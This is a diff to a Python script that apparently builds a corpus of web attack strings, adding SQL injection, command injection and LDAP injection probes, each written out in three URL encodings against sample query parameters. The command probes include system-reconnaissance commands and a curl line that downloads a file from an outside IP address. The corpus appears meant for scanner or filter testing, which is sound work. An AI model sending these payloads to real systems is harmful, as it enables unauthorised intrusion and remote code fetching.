@@ -1483,6 +1483,37 @@ for i in range(160):
     tail = tail.replace(" ", pick(["%20", "+", "", "%09"]))
     add("crlf", pick(crlf_ctx) + tail)
 
+# ---------------------------------------------------------------- value probes (no random draws: the sets above stay as they are)
+# Probes that test how one value is quoted, read or run, sent bare in a
+# parameter the way testers and scanners send them, each in the three
+# encodings a client gives: everything escaped, a form encoder, as typed.
+def three_ways(cat, ctx, payload):
+    add(cat, ctx + enc(payload))
+    add(cat, ctx + urllib.parse.quote_plus(payload, safe="/()'*,"))
+    add(cat, ctx + "".join(c if 0x21 <= ord(c) < 0x7F else enc(c) for c in payload))
+
+
+probe_ctx = ["/item.php?id=", "/search?q=", "/view?page=", "/login?user=", "/api/lookup?host="]
+sql_probes = [
+    "x')--", ")#", "1))", "admin'", "test\"", "'=0", "\" \"", "1'1", "*/'", "1-false", "1*1337", "1 div 0",
+    "1 limit 1,1", "7 rlike 7", "1 is not null", "1 into @a,@b", "if(1,1,0)", "1 or x=x--", "' or !0--", "'or-1--",
+    "') order by 1/*", "1 or 1/*", "' union select banner from v$version--", "1/0", "'-||0'", "1'=1", "'-1'", "%'",
+    "-1 or 3*2*1=6 --", "' and user() like 'root%", "ROWNUM=ROWNUM", "1 rlike sleep(5)", "'\"<>", "\\x27",
+]
+cmd_probes = [
+    "127.0.0.1\\nid", "a)\\n/bin/ls -al\\n", "\\nnetstat -an\\n", "1 | netstat -an", "a)|ps", "'|ver'", "a;|id'",
+    "uname -r;", "ps aux|", "ls /;", "ip a", "ls -la /var/www", "id -u", "php -r 'system(\"id\");'", "1)&hostname",
+    "a\"&ver", ";history", "|find / -name \"*.conf\"", "& timeout /t 10", "curl -o /tmp/x http://203.0.113.9/x",
+    "dir /s", ";id\\n", "|| ping -c 10 127.0.0.1 ||",
+]
+ldap_probes = ["admin))(uid=admin", "x)(userPassword=a*", "*)(objectClass=user", "*=*", "jdoe)) (|(cn=*"]
+for i, p in enumerate(sql_probes):
+    three_ways("sqli", probe_ctx[i % len(probe_ctx)], p)
+for i, p in enumerate(cmd_probes):
+    three_ways("cmdi", probe_ctx[i % len(probe_ctx)], p)
+for i, p in enumerate(ldap_probes):
+    three_ways("ldap", probe_ctx[i % len(probe_ctx)], p)
+
 # dedupe, keep order
 seen = set()
 lines = []
